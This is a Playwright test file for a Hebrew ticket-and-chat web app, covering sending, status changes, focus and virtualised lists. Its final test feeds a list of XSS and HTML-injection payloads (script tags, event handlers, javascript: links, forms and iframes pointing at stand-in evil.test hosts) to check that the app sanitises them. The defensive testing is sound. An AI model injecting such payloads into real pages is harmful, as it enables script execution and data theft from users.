/*
 * Checks the ticket list and the conversation through the browser: reading, sending, changing a
 * status, keyboard focus, long lists and message bodies with active markup. Tests go in through
 * `openTickets` and then `openRow`, which return only once the screen they lead to is showing.
 * Where a test needs a failure, a certain size or certain bodies, it answers the request itself
 * with `page.route`, set before the step that sends that request. Both lists draw only the rows
 * near the viewport, so a test has to scroll a row into being before it can look at it.
 */
import type { Locator, Page } from "@playwright/test";
import { expect, submitSignIn, test } from "./fixtures.ts";

/**
 * Written as rgb() because toHaveCSS compares with the computed style, which browsers report in
 * that form.
 */
const GREEN = "rgb(76, 175, 80)";
const RED = "rgb(244, 67, 54)";

const topScreen = (page: Page) => page.locator('[data-screen]:not([aria-hidden="true"])');
/**
 * Searches the whole page, whereas `bubbles` and `selector` look only in the screen on top.
 */
const ticketRows = (page: Page) => page.locator('[data-list="tickets"] [data-row-index]');
const bubbles = (page: Page) => topScreen(page).locator('[data-list="messages"] [data-row-index]');
const selector = (page: Page) => topScreen(page).getByRole("combobox", { name: "סטטוס" });
const notice = (page: Page) => page.getByRole("alert");

/** Signs in, or with isSignedIn starts the app afresh (it opens at the dashboard), then opens the list. */
async function openTickets(page: Page, isSignedIn = false): Promise<void> {
  if (isSignedIn) {
    await page.reload();
  } else {
    // Going through a blank page makes the next visit a full load, so nothing the app held in
    // memory carries over from an earlier visit.
    await page.goto("about:blank");
    await page.goto("/");
    await submitSignIn(page);
  }
  await expect(page.locator('[data-screen="/dash"]')).toBeVisible();
  await topScreen(page).getByRole("button", { name: "תפריט" }).click();
  await topScreen(page).getByRole("dialog", { name: "תפריט" }).getByText("פניות").click();
  await expect(ticketRows(page).first()).toBeVisible();
}

/** Opens the ticket of the row, and answers with the row's number. */
async function openRow(page: Page, row: Locator): Promise<string> {
  // The number is read before the click, while the row is sure to be there: "#123" gives "123",
  // which the heading of the opened ticket must then show.
  const number = ((await row.getByText(/^#/).textContent()) ?? "").slice(1);
  await row.getByRole("button").click();
  await expect(topScreen(page).getByRole("heading", { name: `פניות #${number}` })).toBeVisible();
  // Callers read or change the status right after this returns, so the selector has to be there as
  // well as the heading.
  await expect(selector(page)).toBeVisible();
  return number;
}

/** The name of a status other than the one the selector shows. */
async function otherStatus(page: Page): Promise<string> {
  // Reads the current name before opening the options and leaves them open on return: the caller
  // is expected to click the option of the name it gets.
  const current = (await selector(page).textContent())?.trim();
  await selector(page).click();
  const names = await page.getByRole("option").allTextContents();
  const other = names.find((name) => name !== current);
  if (other === undefined) throw new Error("the demo data has only one status");
  return other;
}

test.describe("tickets", () => {
  test("list, conversation, send, status, back", async ({ page }) => {
    await openTickets(page);
    // A locator is looked up anew at each use, so once this ticket is read, `unread.first()` may
    // mean another row. That is why the ticket is found by its number from then on.
    const unread = ticketRows(page).filter({ has: page.locator('[data-highlighted="true"]') });
    const row = unread.first();
    const card = row.locator("[data-highlighted]");
    await expect(card).toHaveCSS("background-color", "rgb(235, 235, 235)");
    const number = await openRow(page, row);

    // The conversation opens at its last message.
    const last = bubbles(page).last();
    await expect(last).toBeInViewport();
    await expect(topScreen(page).getByRole("img", { name: "פונה" }).first()).toBeVisible();

    // The time in the text makes it unique, so the filter finds this message and not one left by
    // an earlier run.
    const text = `נבדק ${Date.now()}`;
    await topScreen(page).getByRole("textbox", { name: "Message" }).fill(text);
    // Waiting starts before the click; started after it, a quick answer could already have gone by
    // and the wait would never end. The other tests that send keep the same order.
    const sent = page.waitForResponse(/\/api\/sendChatTicket/);
    await topScreen(page).getByRole("button", { name: "שליחה" }).click();
    const bubble = bubbles(page).filter({ hasText: text });
    await expect(bubble).toContainText(/דנה לוי \d\d\.\d\d\.\d{4} \d\d:\d\d:\d\d/);
    expect((await sent).status()).toBe(200);
    // The bubble may be drawn before the service has answered, so the missing mark means something
    // only after the 200 above.
    await expect(bubble.getByRole("button", { name: /לא נשלח/ })).toHaveCount(0);

    const status = await otherStatus(page);
    await page.getByRole("option", { name: status }).click();
    await expect(notice(page)).toHaveText(/Successfully changed!/);
    await expect(notice(page)).toHaveCSS("background-color", GREEN);
    await expect(selector(page)).toHaveText(status);

    await page.goBack();
    const sameRow = ticketRows(page).filter({ hasText: `#${number}` });
    await expect(sameRow.getByText(status)).toBeVisible();
    // White instead of the earlier grey: opening the conversation has marked the ticket as read in
    // the list too, without loading the page again.
    await expect(sameRow.locator("[data-highlighted]")).toHaveCSS(
      "background-color",
      "rgb(255, 255, 255)",
    );

    // The service kept both: a fresh list and conversation show them.
    await openTickets(page, true);
    const again = ticketRows(page).filter({ hasText: `#${number}` });
    await expect(again.getByText(status)).toBeVisible();
    await openRow(page, again);
    // Exactly one, so the message was neither lost nor stored twice.
    await expect(bubbles(page).filter({ hasText: text })).toHaveCount(1);
  });

  test("a status that was not saved goes back, with the red notice", async ({ page }) => {
    await openTickets(page);
    const row = ticketRows(page).first();
    const number = await openRow(page, row);
    const before = (await selector(page).textContent())?.trim() ?? "";
    // Only the saving is made to fail, and before the option is picked; the list and the
    // conversation still get their usual answers.
    await page.route(/\/api\/saveTicket/, (route) => route.fulfill({ status: 500, body: "" }));
    const status = await otherStatus(page);
    await page.getByRole("option", { name: status }).click();
    await expect(notice(page)).toHaveText(/הסטטוס לא נשמר/);
    await expect(notice(page)).toHaveCSS("background-color", RED);
    // The selector must return to the name read before the change, and the row in the list must
    // show that name as well, so the failed choice is left in neither place.
    await expect(selector(page)).toHaveText(before);
    await page.goBack();
    await expect(
      ticketRows(page)
        .filter({ hasText: `#${number}` })
        .getByText(before),
    ).toBeVisible();
  });

  test("focus and keyboard: the heading, an empty send, Enter, the sent bubble", async ({
    page,
  }) => {
    await openTickets(page);
    // The first opening loads the conversation's code behind a frame of its own first.
    await openRow(page, ticketRows(page).first());
    await expect(topScreen(page).getByRole("heading", { name: /פניות #/ })).toBeFocused();

    const field = topScreen(page).getByRole("textbox", { name: "Message" });
    await expect(field).toHaveAttribute("enterkeyhint", "send");
    await field.focus();
    // The field is still empty here, so the tap must show the message and put focus back in the
    // field rather than leave it on the button.
    await topScreen(page).getByRole("button", { name: "שליחה" }).click();
    await expect(topScreen(page).getByText("Fill the field!")).toBeVisible();
    await expect(field).toBeFocused();

    const text = `שורה ${Date.now()}`;
    await field.fill(text);
    const sent = page.waitForResponse(/\/api\/sendChatTicket/);
    await field.press("Enter");
    await sent;
    // A ratio of 1 asks for the whole bubble in view; one partly hidden, for example behind the
    // message field, would not pass.
    await expect(bubbles(page).filter({ hasText: text })).toBeInViewport({ ratio: 1 });
    await expect(field).toHaveValue("");
  });

  test("the status selector takes taps 44 high, on a box drawn as before", async ({ page }) => {
    await openTickets(page);
    await openRow(page, ticketRows(page).first());
    // Compares two boxes: the selector element, which takes the taps, and the .ov-status box
    // around it, which is what the user sees. With 44 against 34, the tap area reaches 10 px
    // beyond the drawn box.
    const sizes = await selector(page).evaluate((element) => {
      const target = element.getBoundingClientRect();
      const drawn = element.closest(".ov-status")?.getBoundingClientRect();
      const x = target.left + target.width / 2;
      // Height alone does not prove that a tap lands, since a neighbouring element could lie over
      // the edge. This asks which element is really on top, 1 px inside the upper and lower edges.
      const hits = (y: number) => element.contains(document.elementFromPoint(x, y));
      return {
        target: target.height,
        drawn: drawn?.height,
        edgesHit: [hits(target.top + 1), hits(target.bottom - 1)],
      };
    });
    expect(sizes.target).toBeGreaterThanOrEqual(44);
    // 32 high inside a border of 1.
    expect(sizes.drawn).toBe(34);
    expect(sizes.edgesHit).toEqual([true, true]);
  });

  test("a message that was not sent is marked, and the mark sends it again", async ({ page }) => {
    await openTickets(page);
    await openRow(page, ticketRows(page).first());
    // Aborting fails the request with no answer at all, unlike the 500 in the status test.
    await page.route(/\/api\/sendChatTicket/, (route) => route.abort("connectionrefused"));
    const text = `לא יצא ${Date.now()}`;
    await topScreen(page).getByRole("textbox", { name: "Message" }).fill(text);
    await topScreen(page).getByRole("button", { name: "שליחה" }).click();
    const bubble = bubbles(page).filter({ hasText: text });
    const mark = bubble.getByRole("button", { name: /לא נשלח/ });
    await expect(mark).toBeVisible();
    await expect(mark).toHaveCSS("color", RED);
    await expect(notice(page)).toHaveText(/ההודעה לא נשלחה/);

    // The route has to go before the mark is tapped, or the second attempt would be refused as
    // well.
    await page.unroute(/\/api\/sendChatTicket/);
    const resent = page.waitForResponse(/\/api\/sendChatTicket/);
    await mark.click();
    expect((await resent).status()).toBe(200);
    await expect(mark).toHaveCount(0);
  });
});

test("long lists keep only the rows near the viewport in the page", async ({ page }) => {
  // Ids run from 1 to 10,000 in the order of the rows, so a row's number tells how far down the
  // list it stands.
  const tickets = Array.from({ length: 10_000 }, (_, index) => ({
    id: String(index + 1),
    read: index % 3 === 0 ? "0" : "1",
    date_text: "01.01.2026 10:00",
    user: `לקוח ${index + 1}`,
    project_title: "פרויקט",
    slaColor: index % 5 === 0 ? "red" : "green",
    status: "פתוח",
    status_id: 1,
    color: 4280391411,
  }));
  const messages = Array.from({ length: 2_000 }, (_, index) => ({
    from: index % 2 === 0 ? "0" : "1",
    message: `<p>הודעה ${index + 1}</p>`,
    user: "שירה",
    date: "01.01.2026 10:00:00",
  }));
  const statuses = [{ id: 1, name: "פתוח", color: 4280391411 }];
  await page.route(/\/api\/getTickets/, (route) =>
    route.fulfill({
      contentType: "application/json; charset=utf-8",
      body: JSON.stringify([tickets, statuses]),
    }),
  );
  await page.route(/\/api\/getChatTicket/, (route) =>
    route.fulfill({
      contentType: "application/json; charset=utf-8",
      body: JSON.stringify(messages),
    }),
  );
  await openTickets(page);
  // A bound rather than an exact count, as the number of rows drawn depends on the viewport. It is
  // checked again after the jumps, so rows passed on the way must have been removed.
  expect(await ticketRows(page).count()).toBeLessThan(40);
  const list = page.locator('[data-list="tickets"]');
  // Far past the rows laid out so far, in one jump: rows stand in view there at once.
  await list.evaluate((element) => element.scrollTo(0, element.scrollHeight * 0.37));
  // Returns the numbers of the rows that overlap the list's visible box. Rows drawn just outside
  // it are left out, so a blank view gives an empty array even while other rows are in the page.
  const inView = () =>
    list.evaluate((element) => {
      const box = element.getBoundingClientRect();
      return [...element.querySelectorAll("[data-row-index]")]
        .filter((row) => {
          const at = row.getBoundingClientRect();
          return at.bottom > box.top && at.top < box.bottom;
        })
        .map((row) => Number(row.querySelector(".ticket-row__id")?.textContent.slice(1)));
    });
  await expect.poll(async () => (await inView()).length).toBeGreaterThan(4);
  // 0.37 of 10,000 rows is row 3700; anything from 3501 to 3899 is accepted, as the exact row
  // depends on the heights of the rows above it.
  for (const id of await inView()) expect(Math.abs(id - 3700)).toBeLessThan(200);
  await list.evaluate((element) => element.scrollTo(0, element.scrollHeight));
  await expect(ticketRows(page).filter({ hasText: "#10000" })).toBeInViewport();
  expect(await ticketRows(page).count()).toBeLessThan(40);

  await openRow(page, ticketRows(page).filter({ hasText: "#10000" }));
  await expect(bubbles(page).filter({ hasText: "הודעה 2000" })).toBeInViewport();
  expect(await bubbles(page).count()).toBeLessThan(40);
});

test("bubbles of any height keep their gap, as the conversation opens and as it scrolls", async ({
  page,
}) => {
  // One line or twelve: no body is as high as the list's first guess at a bubble.
  const messages = Array.from({ length: 60 }, (_, index) => ({
    from: index % 2 === 0 ? "0" : "1",
    message: `<p>הודעה ${index + 1}</p>` + (index % 3 === 0 ? "<p>שורה</p>".repeat(11) : ""),
    user: "שירה",
    date: "01.01.2026 10:00:00",
  }));
  await page.route(/\/api\/getChatTicket/, (route) =>
    route.fulfill({
      contentType: "application/json; charset=utf-8",
      body: JSON.stringify(messages),
    }),
  );
  await openTickets(page);
  await openRow(page, ticketRows(page).first());
  const list = topScreen(page).locator('[data-list="messages"]');
  await expect(bubbles(page).filter({ hasText: "הודעה 60" })).toBeInViewport();
  // Polled, because a bubble's place can still change after it is first drawn, once its height has
  // been measured.
  await expect.poll(() => gapsBetweenBubbles(list)).toEqual([]);
  // The conversation jumps to its end 500 ms after it is shown, which may come after this
  // scroll: the scroll to the top is made again until it holds.
  await expect
    .poll(async () => {
      await list.evaluate((element) => element.scrollTo(0, 0));
      return list.locator('[data-row-index="0"]').isVisible();
    })
    .toBe(true);
  await expect(list.locator('[data-row-index="0"]')).toBeInViewport();
  await expect.poll(() => gapsBetweenBubbles(list)).toEqual([]);
});

/**
 * The gaps between consecutive drawn bubbles that are not the list's 15 px (give or take the
 * rounding of a measured height), as "index: gap".
 */
async function gapsBetweenBubbles(list: Locator): Promise<string[]> {
  return list.evaluate((element) => {
    // Sorted by index, since a virtualised list need not keep its elements in the order they are
    // seen.
    const rows = [...element.querySelectorAll("[data-row-index]")]
      .map((row) => ({
        index: Number(row.getAttribute("data-row-index")),
        box: row.querySelector(".message")?.getBoundingClientRect(),
      }))
      .sort((a, b) => a.index - b.index);
    const wrong: string[] = [];
    for (let i = 1; i < rows.length; i++) {
      const [above, below] = [rows[i - 1], rows[i]];
      // Only direct neighbours are measured. Between indexes 4 and 7, say, the distance would
      // include bubbles that are not drawn, and a row without a .message box has nothing to
      // measure.
      if (!above?.box || !below?.box || below.index !== above.index + 1) continue;
      const gap = below.box.top - above.box.bottom;
      // A bubble ending at 200 with the next starting at 215.6 leaves 15.6, which passes. A start
      // at 217 leaves 17, reported for index 5 as "5: 17.0".
      if (Math.abs(gap - 15) > 1) wrong.push(`${below.index}: ${gap.toFixed(1)}`);
    }
    // Fewer than two rows count as a failure, otherwise a list not yet drawn would give an empty
    // result and pass as correct.
    return rows.length < 2 ? ["fewer than two bubbles drawn"] : wrong;
  });
}

/** Scrolls the virtualised list until its row of that index is drawn, and brings it into view. */
async function revealRow(list: Locator, index: number): Promise<void> {
  // The function runs inside the page and cannot see this file's variables, so the index is handed
  // over as an argument.
  await list.evaluate(async (element, wanted) => {
    const selector = `[data-row-index="${wanted}"]`;
    // From the top down: the list may have jumped to its end meanwhile.
    for (let step = 0; step < 200 && !element.querySelector(selector); step++) {
      // Half a screen per step makes consecutive views overlap, so a row is not jumped over. The
      // wait for a frame after each step gives the list time to draw, and the limit of 200 steps
      // ends the search for a row that never appears.
      element.scrollTop = step === 0 ? 0 : element.scrollTop + element.clientHeight / 2;
      await new Promise((resolve) => requestAnimationFrame(resolve));
    }
    // Does nothing if the row was not found; the caller notices through its own visibility check.
    element.querySelector(selector)?.scrollIntoView({ block: "center" });
  }, index);
}

// Bodies a customer's e-mail could carry. Each one, if it worked, would set window.pwned, open
// a dialog, leave the page or reach a host other than the service.
const PAYLOADS = [
  "<script>window.pwned = 1</script>",
  '<img src="/nothing.png" onerror="window.pwned = 2">',
  '<svg onload="window.pwned = 3"><circle r="5"/></svg>',
  '<a href="javascript:window.pwned = 4">javascript link</a>',
  '<a href="data:text/html,<script>alert(5)</script>">data link</a>',
  '<a href="https://evil.test/phish" target="_blank">outside link</a>',
  '<a href="/dash">inside link</a>',
  '<iframe src="https://evil.test/frame"></iframe><iframe srcdoc="<script>parent.pwned=6</script>"></iframe>',
  '<form action="https://evil.test/steal"><input name="q" value="x"><button>form button</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
  '<base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/a.css">',
  '<img src="https://tracker.test/pixel.gif"><img src="//tracker.test/p2.gif">',
  '<div style="background-image:url(https://tracker.test/bg.png)">styled</div>',
  "<style>body { display: none } * { background: url(https://tracker.test/s.png) }</style>",
  '<div style="position:fixed;inset:0;z-index:9999;background:red">overlay</div>',
  '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/y.swf">',
  '<details open ontoggle="window.pwned = 7">details</details>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.pwned=8">',
];

test("hostile message bodies execute nothing, navigate nowhere and reach no other host", async ({
  page,
}) => {
  // The listeners are attached before the conversation opens, so requests and dialogs set off by
  // the first drawing of a body are recorded too.
  const outside: string[] = [];
  page.on("request", (request) => {
    const host = new URL(request.url()).hostname;
    if (host !== "127.0.0.1" && host !== "localhost") outside.push(request.url());
  });
  const dialogs: string[] = [];
  page.on("dialog", (dialog) => {
    dialogs.push(dialog.message());
    // Once a listener is attached, Playwright leaves the dialog to it, and the page would stand
    // still until it is dismissed.
    void dialog.dismiss();
  });
  await page.route(/\/api\/getChatTicket/, (route) =>
    route.fulfill({
      contentType: "application/json; charset=utf-8",
      body: JSON.stringify(
        PAYLOADS.map((message, index) => ({
          from: "0",
          message: `<p>payload ${index}</p>${message}`,
          user: "תוקף",
          date: "01.01.2026 00:00:00",
        })),
      ),
    }),
  );
  await openTickets(page);
  await openRow(page, ticketRows(page).first());
  const list = topScreen(page).locator('[data-list="messages"]');
  // Taken with the conversation already open, so any later difference means that a body or a
  // tapped link moved the page.
  const address = page.url();

  for (let index = 0; index < PAYLOADS.length; index++) {
    const bubble = list.locator(`[data-row-index="${index}"]`);
    // The list jumps to its end once after opening; a bubble scrolled away meanwhile is
    // brought back and its links tapped again.
    await expect(async () => {
      await revealRow(list, index);
      await expect(bubble).toBeVisible({ timeout: 1000 });
      // Every link still in the bubble is really tapped, as some of the bodies could act only on a
      // tap. The short time limits let a failed round end quickly and be repeated from the
      // scrolling on.
      for (const link of await bubble.locator("a").all()) {
        await link.click({ timeout: 1000 });
        // A safe address shows in its sheet, which is all a tap does; it is closed again.
        const sheet = page.getByRole("dialog", { name: "כתובת הקישור" });
        if ((await sheet.count()) > 0) {
          await page.keyboard.press("Escape");
          await expect(sheet).toHaveCount(0);
        }
      }
    }).toPass();
  }
  // Only rows near the viewport are drawn: bring the overlay's bubble back to look at it.
  await revealRow(
    list,
    PAYLOADS.findIndex((payload) => payload.includes("overlay")),
  );

  // Let any image, frame or style that slipped through try to load before looking.
  await page.evaluate(
    () => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))),
  );
  // Stays undefined unless one of the bodies' scripts ran; the number each of them would set tells
  // which one it was.
  expect(await page.evaluate(() => (window as { pwned?: unknown }).pwned)).toBeUndefined();
  expect(dialogs).toEqual([]);
  expect(page.url()).toBe(address);
  // A link with target="_blank" would open a second page and leave this page's address as it was,
  // so the pages are counted as well.
  expect(page.context().pages()).toHaveLength(1);
  expect(outside).toEqual([]);
  await expect(topScreen(page).getByRole("heading", { name: /פניות #/ })).toBeVisible();
  await expect(topScreen(page).getByText("overlay")).toBeVisible();
  // Bodies are laid out at a readable line height, not lines printed over each other.
  const lines = await list
    .locator("p")
    .first()
    .evaluate((element) => {
      // A line height of 24px on a 16px font gives 1.5. If the style were "normal", parseFloat
      // would give NaN, which also fails the comparison below.
      const style = getComputedStyle(element);
      return parseFloat(style.lineHeight) / parseFloat(style.fontSize);
    });
  expect(lines).toBeGreaterThanOrEqual(1.2);
  // The fixed overlay stays inside its bubble: the send button is still reachable.
  await topScreen(page).getByRole("button", { name: "שליחה" }).click({ trial: true });
  // Counts elements that should not survive in a body, among the bubbles drawn at this moment,
  // which are those around the overlay's.
  expect(
    await list
      .locator("iframe, form, input, object, embed, meta, base, link, style, script")
      .count(),
  ).toBe(0);
});
